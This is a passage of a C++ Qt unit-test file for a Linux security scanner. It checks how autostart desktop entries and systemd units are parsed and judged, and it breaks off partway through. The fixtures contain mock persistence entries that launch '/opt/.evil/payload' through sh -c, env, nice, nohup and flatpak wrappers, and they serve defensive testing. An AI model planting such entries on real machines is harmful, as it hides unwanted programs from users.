/*
 * Runs the Linux side of the security review against a fixture home folder and system root:
 * autostart desktop entries and systemd units, dpkg file lists and md5sums, browser extension
 * folders, ClamAV definition headers, and the review baseline that marks what is new, changed or
 * removed. Each test builds files under a fresh Fixture, whose clock is pinned to fixedNow, then
 * asks a SecurityScanner made from the fixture's services for findings and compares their names,
 * details, safety levels and paths. Data-driven tests pair a _data method that fills columns with
 * a body that fetches one row at a time. initTestCase runs first and fixes the locale, PATH and
 * desktop variable, because date text in details, bare command lookup and desktop filtering all
 * depend on them.
 */
#include "app/ReviewBaseline.h"
#include "app/SystemReview.h"
#include "platform/PackageDigests.h"
#include "platform/PackagedFiles.h"
#include "scanners/ClamAvDatabase.h"
#include "scanners/DesktopEntry.h"
#include "scanners/SecurityScanner.h"
#include "support/FileFixture.h"
#include "support/LaunchAgentChecks.h"
#include "support/FixturePlatform.h"

#include <QCryptographicHash>
#include <QFile>
#include <QLocale>
#include <QtTest>
#include <sys/stat.h>
#include <unistd.h>

using namespace nuvrel;
using testing::compareLaunchAgentFinding;
using testing::itemNames;

// The review on a Linux desktop: autostart entries and systemd services,
// packaged programs, Chrome-family and Firefox extensions, and ClamAV's
// definitions, each over a fixture home and system root.

namespace {

// Joins the parts of a finding's detail (issues, what runs, the entry's path); tests build
// expected details with it and cut them apart with section(separator, 0, 0) to keep only the
// issues.
const QString separator = QStringLiteral(" \u2014 ");
// Every Fixture sets its clock to this, so ages such as "(31 days ago)" and the dates in "since"
// marks are counted from it, and setModified ages files relative to it.
const QDateTime fixedNow(QDate(2026, 3, 15), QTime(12, 0));

// QVERIFY returns from this helper on failure, not from the calling test; QtTest still records the
// failure, and the test goes on with a file that may not be there.
void writeFile(const QByteArray &path, const QByteArray &content = {})
{
    QVERIFY(testing::writeFile(path, content));
}

// A file with mode 0755 is what the scanner accepts as an existing program; rows that want a file
// which is present but not executable use writeFile alone.
void writeProgram(const QByteArray &path)
{
    writeFile(path, "#!/bin/sh\n");
    QCOMPARE(::chmod(path.constData(), 0755), 0);
}

// Opening ReadWrite comes first because setFileTime needs an open file; the ClamAV rows use this
// to make a database look its intended age.
void setModified(const QByteArray &path, const QDateTime &time)
{
    QFile file(QFile::decodeName(path));
    QVERIFY(file.open(QIODevice::ReadWrite));
    QVERIFY(file.setFileTime(time, QFileDevice::FileModificationTime));
}

// Keeps the input order, so first() is the earliest finding of that category in the scan.
QList<CleanableItem> ofCategory(const QList<CleanableItem> &items, Category category)
{
    QList<CleanableItem> result;
    for (const CleanableItem &item : items) {
        if (item.category == category)
            result << item;
    }
    return result;
}

// A header as ClamAV writes it: colon-separated fields padded to 512 bytes.
QByteArray clamAvHeader(const QByteArray &version)
{
    // The version is the third colon-separated field, which the scanner shows as "Version …"; nine
    // fields in all, while the "too few fields" row has two.
    QByteArray header = "ClamAV-VDB:14 Mar 2026 07-42 -0400:" + version + ":2065981:90:0123abcd:sig:builder:1710416520";
    // Padding to clamAvHeaderBytes gives a full header, and the 2048 bytes after it stand in for a
    // database body; rows cut the result with left() to get a bare header
    // (left(clamAvHeaderBytes)) or one a byte short (left(511)).
    return header.leftJustified(clamAvHeaderBytes, ' ') + QByteArray(2048, '\x1f');
}

// Each test makes its own Fixture, so files written by one test never show up in another.
class Fixture : public FixturePlatform
{
public:
    Fixture() { clock().setNow(fixedNow); }
    QByteArray inHome(const QByteArray &relative) const { return home() + '/' + relative; }
    // Prefixes the root, so "/etc/xdg/autostart/x" becomes systemRoot() + "/etc/xdg/autostart/x";
    // the argument must begin with '/'.
    QByteArray inRoot(const QByteArray &absolute) const { return systemRoot() + absolute; }
    // "~/…" in the home folder, anything else under the system root.
    QByteArray at(const QByteArray &location) const
    {
        // mid(2) drops the "~/" only, so "~/.config/autostart/tool.desktop" becomes home() +
        // "/.config/autostart/tool.desktop".
        return location.startsWith("~/") ? inHome(location.mid(2)) : inRoot(location);
    }
    // Builds a new scanner on each call, so two calls within a test share nothing but the files on
    // disk.
    SecurityScanner scanner() const { return SecurityScanner(services()); }
};

QByteArray desktopEntry(const QByteArray &keys)
{
    // Keys are appended as given, so callers end each key line with "\n" themselves.
    return "[Desktop Entry]\nType=Application\n" + keys;
}

QByteArray serviceUnit(const QByteArray &serviceKeys)
{
    // The keys go in without a trailing newline, because the "\n[Install]" that follows supplies
    // it; rows therefore pass ExecStart lines with no final "\n".
    return "[Unit]\nDescription=Example\n\n[Service]\n" + serviceKeys + "\n[Install]\nWantedBy=default.target\n";
}

} // namespace

// QtTest runs the private slots in declaration order and feeds each slot from the foo_data slot of
// the same name, one row per run.
class LinuxReviewTest : public QObject
{
    Q_OBJECT
private slots:
    void initTestCase();
    void autostartFindings_data();
    void autostartFindings();
    void autostartFindingNamesWhatRuns_data();
    void autostartFindingNamesWhatRuns();
    void autostartFoldersOverridesAndBadEntries();
    void desktopsOfTheSession_data();
    void desktopsOfTheSession();
    void unitDropInsAndWantsLinks();
    void foldersThatCannotBeListed();
    void packagedProgramsHaveAKnownVendor();
    void packageListsAreBounded();
    void chromeFamilyExtensions();
    void firefoxExtensions();
    void firefoxExtensionsOfEveryFirefoxFolder();
    void firefoxProfiles_data();
    void firefoxProfiles();
    void clamAvDefinitions_data();
    void clamAvDefinitions();
    void reviewOfALinuxDesktop();
    void packagedProgramThatDiffers_data();
    void packagedProgramThatDiffers();
    void md5sumsLines_data();
    void md5sumsLines();
    void reviewMarksWhatIsNewOrChanged();
    void damagedBaseline_data();
    void damagedBaseline();
};

void LinuxReviewTest::initTestCase()
{
    // Month names and "days ago" in expected details are English, so the default locale is pinned
    // before any test formats a date.
    QLocale::setDefault(QLocale(QLocale::English, QLocale::UnitedStates));
    // Bare commands of desktop entries are looked up in these folders, under
    // the fixture's system root.
    qputenv("PATH", "/usr/local/bin:/usr/bin:/bin");
    // Entries are judged for every desktop, not the one these tests run in.
    qunsetenv("XDG_CURRENT_DESKTOP");
}

// Each row writes one entry at location, creates the listed programs, and expects at most one
// finding; the body strips what runs from the detail before comparing.
void LinuxReviewTest::autostartFindings_data()
{
    QTest::addColumn<QByteArray>("location"); // the entry's file
    QTest::addColumn<QByteArray>("content");
    // A leading "!" writes a plain file without the execute bit, so the program is present but not
    // runnable.
    QTest::addColumn<QByteArrayList>("programs"); // executables under the system root; "~/…" in the home folder
    QTest::addColumn<QString>("name"); // empty: no finding
    // Several issues appear in one detail joined by ", ", in the order the expected strings list
    // them.
    QTest::addColumn<QString>("issues");
    QTest::addColumn<SafetyLevel>("level");

    const QByteArray userEntry = "~/.config/autostart/tool.desktop";
    const QByteArray systemEntry = "/etc/xdg/autostart/tool.desktop";
    const QByteArray userUnit = "~/.config/systemd/user/tool.service";
    const QByteArray systemUnit = "/etc/systemd/system/tool.service";
    const QByteArrayList tool{"/opt/tool"};
    const QString unknown = QStringLiteral("Unknown vendor");
    const QString missing = QStringLiteral("Binary does not exist");
    const QString noBinary = QStringLiteral("No binary specified");
    const QString unit = QStringLiteral("tool.service");
    const auto moderate = SafetyLevel::moderate;
    const auto caution = SafetyLevel::caution;
    // Rows with an empty name expect no finding; their level column holds this value only to fill
    // the row.
    const auto none = SafetyLevel::safe;

    // /opt/tool exists and is executable but no package lists it, so the finding says "Unknown
    // vendor" at moderate; --quiet and the %U field code are arguments and do not change the
    // program.
    QTest::newRow("desktop entry") << userEntry << desktopEntry("Name=Tool\nExec=/opt/tool --quiet %U\n") << tool
                                   << "Tool" << unknown << moderate;
    // Localized Name[..] keys are passed over, and the blanks around '=' are trimmed, so "Name =
    // Tool" yields "Tool".
    QTest::newRow("translations are not the name")
        << systemEntry << desktopEntry("Name[de]=Werkzeug\nName = Tool\nName[fr]=Outil\nExec=/opt/tool\n") << tool
        << "Tool" << unknown << moderate;
    // With no Name key the finding is named after the entry's file.
    QTest::newRow("no name: the file name")
        << userEntry << desktopEntry("Exec=/opt/tool\n") << tool << "tool.desktop" << unknown << moderate;
    // In the file the value is Sync\sTool, and \s is the desktop-entry escape for a space.
    QTest::newRow("name escapes") << userEntry << desktopEntry("Name=Sync\\sTool\nExec=/opt/tool\n") << tool
                                  << "Sync Tool" << unknown << moderate;
    // A bare command is searched in the PATH set by initTestCase, each folder taken under the
    // system root, so "tool" finds /usr/bin/tool there.
    QTest::newRow("command found through PATH") << userEntry << desktopEntry("Name=Tool\nExec=tool --daemon\n")
                                                << QByteArrayList{"/usr/bin/tool"} << "Tool" << unknown << moderate;
    QTest::newRow("command not on PATH") << userEntry << desktopEntry("Name=Tool\nExec=tool\n") << QByteArrayList{}
                                         << "Tool" << missing << caution;
    // The file at /usr/bin/tool lacks the execute bit, so the PATH search skips it and the command
    // is reported as not existing.
    QTest::newRow("not executable is not found") << userEntry << desktopEntry("Name=Tool\nExec=tool\n")
                                                 << QByteArrayList{"!/usr/bin/tool"} << "Tool" << missing << caution;
    QTest::newRow("quoted program") << userEntry
                                    << desktopEntry("Name=Tool\nExec=\"/opt/My Tool/r\\\\\"un\" --x \"y z\"\n")
                                    << QByteArrayList{"/opt/My Tool/r\"un"} << "Tool" << unknown << moderate;
    // An unterminated quote leaves no program at all, which is "No binary specified" at moderate
    // rather than a missing binary.
    QTest::newRow("open quote") << userEntry << desktopEntry("Name=Tool\nExec=\"/opt/tool --x\n") << tool << "Tool"
                                << noBinary << moderate;
    QTest::newRow("no Exec") << userEntry << desktopEntry("Name=Tool\n") << tool << "Tool" << noBinary << moderate;
    // Only keys of [Desktop Entry] count; an Exec under an action group leaves the entry without a
    // program.
    QTest::newRow("Exec of another group")
        << userEntry << desktopEntry("Name=Tool\n[Desktop Action New]\nExec=/opt/tool\n") << tool << "Tool" << noBinary
        << moderate;
    // Hidden=true removes the entry entirely, even though /opt/gone does not exist.
    QTest::newRow("hidden") << userEntry << desktopEntry("Name=Tool\nExec=/opt/gone\nHidden=true\n") << tool
                            << QString() << QString() << none;
    QTest::newRow("Hidden=false") << userEntry << desktopEntry("Name=Tool\nExec=/opt/tool\nHidden=false\n") << tool
                                  << "Tool" << unknown << moderate;
    // A Name the scanner takes as a known vendor's suppresses the finding even though /opt/gone
    // does not exist.
    QTest::newRow("known vendor prefix") << userEntry << desktopEntry("Name=com.google.updater\nExec=/opt/gone\n")
                                         << tool << QString() << QString() << none;
    // A folder whose name starts with a dot anywhere in the program's path gives "Points to hidden
    // path".
    QTest::newRow("hidden folder") << userEntry << desktopEntry("Name=Tool\nExec=/opt/.cache/run\n")
                                   << QByteArrayList{"/opt/.cache/run"} << "Tool"
                                   << "Points to hidden path" << caution;
    // /tmp/payload is never created, so this row has two issues: it does not exist, and it is in a
    // temporary folder.
    QTest::newRow("temporary location") << systemEntry << desktopEntry("Name=Tool\nExec=/tmp/payload\n") << tool
                                        << "Tool"
                                        << "Binary does not exist, Binary in temp location" << caution;
    // Carriage returns before the line ends do not become part of the keys or values.
    QTest::newRow("Windows line ends") << userEntry << desktopEntry("Name=Tool\r\nExec=/opt/tool\r\n") << tool << "Tool"
                                       << unknown << moderate;
    // 4 << 20 is 4 MiB of arguments, under the 8 MB cap, so the entry is still read and /opt/tool
    // judged as usual.
    QTest::newRow("huge Exec line") << userEntry
                                    << desktopEntry("Name=Tool\nExec=/opt/tool " + QByteArray(4 << 20, 'a') + "\n")
                                    << tool << "Tool" << unknown << moderate;
    // Here the 4 MiB run is the program's own name, with no final newline; that file does not
    // exist, so the row expects a missing binary.
    QTest::newRow("huge program") << userEntry << desktopEntry("Name=Tool\nExec=/opt/" + QByteArray(4 << 20, 'a'))
                                  << tool << "Tool" << missing << caution;
    // What cannot be read is reported with the reason, never passed over.
    const QString unreadable = QStringLiteral("Unreadable autostart entry: ");
    // 9 << 20 is 9 MiB, above the 8 MB cap, so the entry is reported as unreadable under its file
    // name instead of being parsed.
    QTest::newRow("over the size cap") << userEntry
                                       << desktopEntry("Name=Tool\nExec=/opt/tool " + QByteArray(9 << 20, 'a')) << tool
                                       << "tool.desktop" << unreadable + "larger than 8 MB" << moderate;
    // The explicit length of 16 keeps the NUL bytes that a plain string literal would end at.
    QTest::newRow("garbage") << userEntry
                             << QByteArray("\x7f"
                                           "ELF\x02\x01\x01\x00\x00garbage",
                                           16)
                             << tool << "tool.desktop" << unreadable + "a line is neither a key, a group nor a comment"
                             << moderate;
    // A key line before any group header makes the whole entry unreadable, not just that key.
    QTest::newRow("key before the group")
        << userEntry << "Exec=/opt/tool\n" + desktopEntry("Name=Tool\n") << tool << "tool.desktop"
        << unreadable + "a key comes before the first group" << moderate;
    // The first group has to be [Desktop Entry]; a later one with the right name does not count.
    QTest::newRow("first group is another")
        << userEntry << "[Other]\nX=1\n" + desktopEntry("Exec=/opt/tool\n") << tool << "tool.desktop"
        << unreadable + "the first group is not [Desktop Entry]" << moderate;
    QTest::newRow("line that is no key") << userEntry << desktopEntry("Name=Tool\nExec=/opt/tool\njunk\n") << tool
                                         << "tool.desktop"
                                         << unreadable + "a line is neither a key, a group nor a comment" << moderate;
    QTest::newRow("unclosed group") << userEntry << desktopEntry("Name=Tool\n[Desktop Action\nExec=/opt/tool\n") << tool
                                    << "tool.desktop" << unreadable + "a group header is not closed" << moderate;
    // A file with only comments has no [Desktop Entry] group and is reported as such.
    QTest::newRow("no group") << userEntry << QByteArray("# nothing here\n") << tool << "tool.desktop"
                              << unreadable + "there is no [Desktop Entry] group" << moderate;

    // Damaged bytes are read as the desktop reads them: they hide nothing.
    const QByteArrayList evil{"/opt/.evil/payload"};
    const QString hiddenPath = QStringLiteral("Points to hidden path");
    // The byte 0xff is not UTF-8 and is shown as U+FFFD in the name, while the rest of the entry
    // is read.
    QTest::newRow("not UTF-8") << userEntry << desktopEntry("Name=T\xffol\nExec=/opt/tool\n") << tool << "T\uFFFDol"
                               << unknown << moderate;
    // The length of 53 keeps the NUL; the NUL sits in a comment line, and the Exec after it is
    // still read, so the hidden program is found.
    QTest::newRow("NUL in a comment") << userEntry
                                      << desktopEntry(QByteArray(
                                             "# \0 ends this line\nName=Tool\nExec=/opt/.evil/payload\n", 53))
                                      << evil << "Tool" << hiddenPath << caution;
    QTest::newRow("invalid UTF-8 in a comment")
        << userEntry << desktopEntry("# caf\xe9\nName=Tool\nExec=/opt/.evil/payload\n") << evil << "Tool" << hiddenPath
        << caution;

    // Wrappers are looked through to the program that really runs.
    const QByteArrayList shellAndEvil{"/bin/sh", "/usr/bin/env", "/usr/bin/python3", "/opt/.evil/payload"};
    // Every look-through row is a user entry named Tool whose Exec is the given command; the
    // listed programs are created so each wrapper exists on the fixture's PATH.
    const auto lookThrough = [&](const char *row, const QByteArray &exec, const QByteArrayList &programs,
                                 const QString &issues, SafetyLevel level) {
        QTest::newRow(row) << userEntry << desktopEntry("Name=Tool\nExec=" + exec + "\n") << programs << "Tool"
                           << issues << level;
    };
    // The -c argument is split again as a command line, and its first word, /opt/.evil/payload, is
    // judged instead of sh.
    lookThrough("sh -c", "sh -c \"/opt/.evil/payload --quiet\"", shellAndEvil, hiddenPath, caution);
    // Inside the shell string, exec and env with its A=1 assignment are passed over, and "; true"
    // after the program does not change what is judged.
    lookThrough("bash -lc with exec and env", "/bin/bash -lc \"exec env A=1 /opt/.evil/payload; true\"",
                {"/bin/bash", "/opt/.evil/payload"}, hiddenPath, caution);
    // -i stands alone, -u takes the next word (Y), and X=1 is an assignment, so /opt/.evil/payload
    // is the first word that runs.
    lookThrough("env -i VAR=", "env -i X=1 -u Y /opt/.evil/payload", shellAndEvil, hiddenPath, caution);
    // nice's -n takes the value 5; nohup and setsid -f are further wrappers passed over.
    lookThrough("nice nohup setsid", "nice -n 5 nohup setsid -f /opt/.evil/payload", shellAndEvil, hiddenPath, caution);
    lookThrough("sh running a script", "sh /opt/.evil/payload", shellAndEvil, hiddenPath, caution);
    // /tmp/job.py is never written, so the script is reported as not existing and as in a
    // temporary folder.
    lookThrough("python3 script in a temporary folder", "python3 -u /tmp/job.py", shellAndEvil,
                QStringLiteral("Binary does not exist, Binary in temp location"), caution);
    // With -m there is no script file, so the interpreter itself is judged; /usr/bin/python3
    // exists but is unlisted, hence "Unknown vendor".
    lookThrough("python3 module", "python3 -m http.server", shellAndEvil, unknown, moderate);
    // flatpak run maps the application id to its exported launcher under
    // /var/lib/flatpak/exports/bin; --branch takes "stable" as its value and %U is a field code.
    lookThrough("flatpak run", "flatpak run --branch stable org.example.App %U",
                {"/usr/bin/flatpak", "/var/lib/flatpak/exports/bin/org.example.App"}, unknown, moderate);
    // --command=sh replaces the application's command, so the -c string after the id is looked
    // through as well.
    lookThrough("flatpak run --command", "flatpak run --command=sh org.example.App -c \"/opt/.evil/payload\"",
                {"/usr/bin/flatpak", "/opt/.evil/payload"}, hiddenPath, caution);
    // A wrapper with no program after it leaves nothing to judge.
    lookThrough("wrapper with nothing after it", "env -i X=1", shellAndEvil, noBinary, moderate);

    // Turned off only where no desktop would start it (no session here).
    QTest::newRow("X-GNOME-Autostart-enabled=false runs elsewhere")
        << userEntry << desktopEntry("Name=Tool\nExec=/opt/tool\nX-GNOME-Autostart-enabled=false\n") << tool << "Tool"
        << unknown << moderate;
    // OnlyShowIn limits the entry to GNOME, and GNOME's own key turns it off there, so no desktop
    // starts it.
    QTest::newRow("X-GNOME-Autostart-enabled=false for GNOME only")
        << userEntry << desktopEntry("Name=Tool\nExec=/opt/tool\nOnlyShowIn=GNOME;\nX-GNOME-Autostart-enabled=false\n")
        << tool << QString() << QString() << none;
    // Only the lower-case .desktop extension is read; this file is passed over, so the missing
    // /opt/gone gives no finding.
    QTest::newRow("upper-case extension") << QByteArray("~/.config/autostart/tool.DESKTOP")
                                          << desktopEntry("Exec=/opt/gone\n") << tool << QString() << QString() << none;

    // Units are named after their file, whatever their Description says.
    QTest::newRow("service unit") << systemUnit << serviceUnit("ExecStart=/opt/tool --serve") << tool << unit << unknown
                                  << moderate;
    // The systemd prefixes -, ! and @ are stripped; with @ the second word is the name the program
    // sees, so the program is still /opt/tool.
    QTest::newRow("prefix characters") << userUnit << serviceUnit("ExecStart=-!!@/opt/tool tool-name") << tool << unit
                                       << unknown << moderate;
    // An empty ExecStart resets the list, leaving /opt/tool and /opt/gone2; the expected issue is
    // only "Unknown vendor", so the finding is judged on /opt/tool, the first.
    QTest::newRow("an empty ExecStart clears the list")
        << systemUnit << serviceUnit("ExecStart=/opt/gone\nExecStart=\nExecStart=/opt/tool\nExecStart=/opt/gone2")
        << tool << unit << unknown << moderate;
    // Units search a path of their own, which includes /usr/sbin; the PATH set in initTestCase
    // does not, so this row needs that separate lookup.
    QTest::newRow("bare command on systemd's path") << systemUnit << serviceUnit("ExecStart=tool")
                                                    << QByteArrayList{"/usr/sbin/tool"} << unit << unknown << moderate;
    // A backslash before the newline joins the next line, so the command reads "/opt/tool
    // --serve".
    QTest::newRow("continued line") << systemUnit << serviceUnit("ExecStart=\\\n  /opt/tool \\\n  --serve") << tool
                                    << unit << unknown << moderate;
    // A comment ending in a backslash does not swallow the ExecStart on the next line.
    QTest::newRow("comment is not continued")
        << systemUnit << serviceUnit("# old: \\\nExecStart=/opt/tool") << tool << unit << unknown << moderate;
    QTest::newRow("single quotes") << systemUnit << serviceUnit("ExecStart='/opt/my tool' -x")
                                   << QByteArrayList{"/opt/my tool"} << unit << unknown << moderate;
    // %h stands for the home folder in a user unit; the body creates the program under the home
    // folder as it appears under the system root.
    QTest::newRow("home specifier in a user unit")
        << userUnit << serviceUnit("ExecStart=%h/.local/bin/agent") << QByteArrayList{"~/.local/bin/agent"} << unit
        << "Points to hidden path" << caution;
    QTest::newRow("no ExecStart") << systemUnit << serviceUnit("Type=oneshot") << tool << unit << noBinary << moderate;
    // ExecStart counts only inside [Service]; under [Unit] the unit has no program.
    QTest::newRow("ExecStart outside [Service]")
        << systemUnit << QByteArray("[Unit]\nExecStart=/opt/tool\n") << tool << unit << noBinary << moderate;
    // A key before any section header makes the unit unreadable, reported under its file name.
    QTest::newRow("garbage unit") << systemUnit << QByteArray("ExecStart=/opt/gone\nnot a unit at all\n") << tool
                                  << unit << unreadable + "there is no section" << moderate;
    // The explicit length of 30 keeps the NUL after the path; binary bytes do not make the unit
    // unreadable, and /opt/gone is reported as missing.
    QTest::newRow("binary unit") << systemUnit << QByteArray("[Service]\nExecStart=/opt/gone\0\x01", 30) << tool << unit
                                 << missing << caution;
    // Bytes that are not UTF-8 in a comment and in another key do not hide the ExecStart that
    // follows.
    QTest::newRow("invalid UTF-8 in a unit")
        << userUnit << serviceUnit("# \xff\xfe\nDescription=caf\xe9\nExecStart=/opt/.evil/payload") << evil << unit
        << hiddenPath << caution;
    QTest::newRow("bash -c in a unit") << systemUnit << serviceUnit("ExecStart=/bin/bash -c '/opt/.evil/payload'")
                                       << QByteArrayList{"/bin/bash", "/opt/.evil/payload"} << unit << hiddenPath
                                       << caution;
    QTest::newRow("env in a unit") << systemUnit << serviceUnit("ExecStart=/usr/bin/env X=1 /opt/.evil/payload")
                                   << QByteArrayList{"/usr/bin/env", "/opt/.evil/payload"} << unit << hiddenPath
                                   << caution;
    // 4 MiB of backslashes after the program must not change which program is judged.
    QTest::newRow("huge ExecStart") << userUnit << serviceUnit("ExecStart=/opt/tool " + QByteArray(4 << 20, '\\'))
                                    << tool << unit << unknown << moderate;
}

void LinuxReviewTest::autostartFindings()
{
    QFETCH(QByteArray, location);
    QFETCH(QByteArray, content);
    QFETCH(QByteArrayList, programs);
    QFETCH(QString, name);
    QFETCH(QString, issues);
    QFETCH(SafetyLevel, level);

    Fixture fixture;
    // The entry goes where the row's location says: the home folder for "~/…", the system root
    // otherwise.
    const QByteArray path = fixture.at(location);
    writeFile(path, content);
    for (const QByteArray &program : programs) {
        if (program.startsWith('!')) {
            // Without the execute bit this file exists but is not a runnable program.
            writeFile(fixture.inRoot(program.mid(1)));
        } else {
            // A home-relative program is where a user unit's %h puts it: the
            // home folder as a location of the reviewed system.
            writeProgram(program.startsWith("~/") ? fixture.inRoot(fixture.inHome(program.mid(2)))
                                                  : fixture.inRoot(program));
        }
    }

    // A fixture home in the temporary folder makes its programs temporary too.
    if (programs.value(0).startsWith("~/") && fixture.home().startsWith("/tmp/")) {
        // A home under /tmp adds the temporary-location issue, which comes last in the detail, and
        // that raises the level to caution.
        issues += QStringLiteral(", Binary in temp location");
        level = SafetyLevel::caution;
    }

    // What runs is the subject of autostartFindingNamesWhatRuns; here the
    // issues and the entry.
    static const QRegularExpression runs(separator + QStringLiteral("runs .*(?=") + separator + u')');
    // The pattern removes " — runs … " up to, but not including, the last separator, so "Unknown
    // vendor — runs /opt/tool — /x/tool.desktop" becomes "Unknown vendor — /x/tool.desktop".
    QList<CleanableItem> items = fixture.scanner().checkLaunchAgents(fixture.home());
    for (CleanableItem &item : items)
        item.detail.remove(runs);
    // The expected detail is the row's issues, the separator, then the entry's full path.
    compareLaunchAgentFinding(items, path, name, level, issues + separator + QString::fromUtf8(path));
}

void LinuxReviewTest::autostartFindingNamesWhatRuns_data()
{
    QTest::addColumn<QByteArray>("exec");
    QTest::addColumn<QByteArray>("script"); // written; "~/…" in the home folder
    // "HOME/" at the start is replaced with the fixture's home folder in the body.
    QTest::addColumn<QString>("runs"); // HOME stands for the home folder
    QTest::addColumn<QString>("issues");
    const QString hidden = QStringLiteral("Points to hidden path");
    // Arguments are dropped: "runs" names only the program, /opt/.x/agent.
    QTest::newRow("program") << QByteArray("/opt/.x/agent --quiet") << QByteArray("/opt/.x/agent") << "/opt/.x/agent"
                             << hidden;
    // Inside a shell string a leading ~ expands to the home folder, as the shell itself would
    // expand it.
    QTest::newRow("sh -c with ~") << QByteArray("sh -c ~/.local/bin/.hidden.sh")
                                  << QByteArray("~/.local/bin/.hidden.sh") << "HOME/.local/bin/.hidden.sh" << hidden;
    // $HOME inside the quoted -c string expands like ~, and the --now argument is dropped.
    QTest::newRow("sh -c with $HOME") << QByteArray("/bin/sh -c \"$HOME/.x/run.sh --now\"") << QByteArray("~/.x/run.sh")
                                      << "HOME/.x/run.sh" << hidden;
    QTest::newRow("sh -c with ${HOME}") << QByteArray("sh -c '${HOME}/.x/run.sh'") << QByteArray("~/.x/run.sh")
                                        << "HOME/.x/run.sh" << hidden;
    // A shell given a script file runs that script, so the script is what runs.
    QTest::newRow("bash given a script") << QByteArray("/bin/bash /opt/.x/run.sh") << QByteArray("/opt/.x/run.sh")
                                         << "/opt/.x/run.sh" << hidden;
    QTest::newRow("python given a script")
        << QByteArray("python3 -u /opt/.x/job.py") << QByteArray("/opt/.x/job.py") << "/opt/.x/job.py" << hidden;
    // The inner exec bash ~/.x/run.sh is looked through again inside the outer -c string.
    QTest::newRow("script of a shell in a shell")
        << QByteArray("sh -c \"exec bash ~/.x/run.sh\"") << QByteArray("~/.x/run.sh") << "HOME/.x/run.sh" << hidden;
    // Without a shell nothing fills in the home folder: the desktop starts
    // sh with a file named "~/.x/run.sh", which is not there.
    QTest::newRow("~ outside a shell string") << QByteArray("sh ~/.x/run.sh") << QByteArray("~/.x/run.sh")
                                              << "~/.x/run.sh" << hidden + QStringLiteral(", Binary does not exist");
}

void LinuxReviewTest::autostartFindingNamesWhatRuns()
{
    QFETCH(QByteArray, exec);
    QFETCH(QByteArray, script);
    QFETCH(QString, runs);
    QFETCH(QString, issues);
    Fixture fixture;
    const QByteArray path = fixture.inHome(".config/autostart/tool.desktop");
    writeFile(path, desktopEntry("Name=Tool\nExec=" + exec + "\n"));
    // A "~/" script is created inside the home folder as seen under the system root, which is
    // where the scanner resolves expanded home paths.
    writeProgram(script.startsWith("~/") ? fixture.inRoot(fixture.inHome(script.mid(2))) : fixture.inRoot(script));
    if (runs.startsWith(QLatin1String("HOME/"))) {
        // Replacing the first four characters swaps "HOME" for the home folder and keeps the "/",
        // so "HOME/.x/run.sh" becomes home() + "/.x/run.sh", without the system root, as the
        // reviewed system would name it.
        runs.replace(0, 4, QString::fromUtf8(fixture.home()));
        // A fixture home in the temporary folder makes its programs temporary too.
        if (fixture.home().startsWith("/tmp/"))
            issues += QStringLiteral(", Binary in temp location");
    }

    const QList<CleanableItem> items = fixture.scanner().checkLaunchAgents(fixture.home());
    // Every row expects a finding named Tool at caution; its detail is the issues, "runs" with the
    // program, then the entry's path.
    compareLaunchAgentFinding(items, path, QStringLiteral("Tool"), SafetyLevel::caution,
                              issues + separator + QStringLiteral("runs ") + runs + separator
                                  + QString::fromUtf8(path));
}

void LinuxReviewTest::autostartFoldersOverridesAndBadEntries()
{
    Fixture fixture;
    const QByteArray gone = "Exec=/opt/gone\n";
    // A launch agent plist under Library/LaunchAgents is still read in the home folder, and it is
    // expected first in the listing.
    writeFile(fixture.inHome("Library/LaunchAgents/agent.plist"),
              "<plist><dict><key>Program</key><string>/opt/gone</string></dict></plist>");
    // The user's own entry is expected second, right after the launch agent.
    writeFile(fixture.inHome(".config/autostart/mine.desktop"), desktopEntry("Name=Mine\n" + gone));
    // The user's copy turns the system entry off; another system entry stays.
    writeFile(fixture.inHome(".config/autostart/shared.desktop"), desktopEntry("Name=Shared\nHidden=true\n"));
    // A system entry whose file name matches a user entry with Hidden=true is not reported.
    writeFile(fixture.inRoot("/etc/xdg/autostart/shared.desktop"), desktopEntry("Name=Shared\n" + gone));
    writeFile(fixture.inRoot("/etc/xdg/autostart/system.desktop"), desktopEntry("Name=System\n" + gone));
    writeFile(fixture.inHome(".config/systemd/user/sync.service"), serviceUnit("ExecStart=/opt/gone"));
    writeFile(fixture.inRoot("/etc/systemd/system/daemon.service"), serviceUnit("ExecStart=/opt/gone"));
    // A unit linked from elsewhere is read through its link; a masked one (a
    // link to /dev/null), a dangling link, a folder and a plain file in a
    // .wants folder (systemd only follows links there) start nothing.
    writeFile(fixture.inRoot("/lib/systemd/system/real.service"), serviceUnit("ExecStart=/opt/gone"));
    // The relative link resolves inside the fixture root; the finding is named after the link,
    // alias.service, not real.service.
    QVERIFY(testing::makeLink("../../../lib/systemd/system/real.service",
                              fixture.inRoot("/etc/systemd/system/alias.service")));
    // Masked and dangling links are expected to produce no finding.
    QVERIFY(testing::makeLink("/dev/null", fixture.inRoot("/etc/systemd/system/masked.service")));
    QVERIFY(testing::makeLink("nowhere.service", fixture.inRoot("/etc/systemd/system/dangling.service")));
    // A FIFO has no end of data, so it is expected to be reported as unreadable rather than read.
    const QByteArray fifo = fixture.inRoot("/etc/xdg/autostart/fifo.desktop");
    QCOMPARE(::mkfifo(fifo.constData(), 0600), 0);
    // A folder named like a unit is not a unit and gives no finding.
    QVERIFY(testing::makeFolder(fixture.inRoot("/etc/systemd/system/folder.service")));
    // A plain file, not a link, in a .wants folder is not started, so inner.service gives no
    // finding.
    writeFile(fixture.inRoot("/etc/systemd/system/multi-user.target.wants/inner.service"),
              serviceUnit("ExecStart=/opt/gone"));

    const QList<CleanableItem> items = fixture.scanner().checkLaunchAgents(fixture.home());
    // Expected: agent.plist, then Mine, then the five others, whose order comes from the file
    // system and is sorted before comparing.
    QStringList found = itemNames(items);
    // Within one folder the listing order is the file system's.
    std::sort(found.begin() + 2, found.end());
    QCOMPARE(found,
             (QStringList{"agent.plist", "Mine", "System", "alias.service", "daemon.service", "fifo.desktop",
                          "sync.service"}));
    // Every finding but the FIFO runs /opt/gone, so each of them is a missing binary at caution.
    for (const CleanableItem &item : items) {
        // A FIFO could hand the session an entry that no one can review.
        if (item.path == fifo) {
            QCOMPARE(item.safetyLevel, SafetyLevel::moderate);
            QCOMPARE(item.detail, "Unreadable autostart entry: not a regular file" + separator + fifo);
            continue;
        }
        QCOMPARE(item.safetyLevel, SafetyLevel::caution);
        QVERIFY2(item.detail.startsWith(QStringLiteral("Binary does not exist") + separator), qPrintable(item.detail));
    }
    // The entry reviewed second is the one in the user's folder.
    QCOMPARE(items[1].path, fixture.inHome(".config/autostart/mine.desktop"));
}

void LinuxReviewTest::desktopsOfTheSession_data()
{
